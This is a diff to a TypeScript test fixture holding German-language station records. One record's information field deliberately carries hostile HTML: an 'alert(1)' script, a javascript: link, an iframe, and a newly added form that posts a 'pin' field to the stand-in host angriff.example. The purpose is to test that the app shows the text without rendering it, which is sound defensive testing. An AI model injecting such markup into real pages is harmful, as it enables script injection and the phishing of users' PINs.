@@ -95,8 +95,9 @@ function drafts(now: Date): readonly StationDraft[] {
       // Hostile markup as a careless editor might paste it: the app must show the text and nothing else.
       information:
         '<p>Die Station überwacht das Gewerbegebiet an der Ölmühle und den Umschlag im Osthafen.</p>' +
-        '<p onclick="alert(1)">Aktuelle Hinweise: <a href="javascript:alert(1)">Störmeldung</a>' +
-        '<script>alert(1)</script><iframe src="https://angriff.example/"></iframe></p>' +
+        '<p>Aktuelle Hinweise: <a href="javascript:alert(1)">Störmeldung</a>' +
+        '<script>alert(1)</script><iframe src="https://angriff.example/"></iframe>' +
+        '<form action="https://angriff.example/"><input name="pin"></form></p>' +
         '<p>Betreiberseite: <a href="https://umwelt.quarnholm.example/luft/oelmuehle" target="_blank" rel="noopener">Gewerbeaufsicht</a></p>',
     },
     {
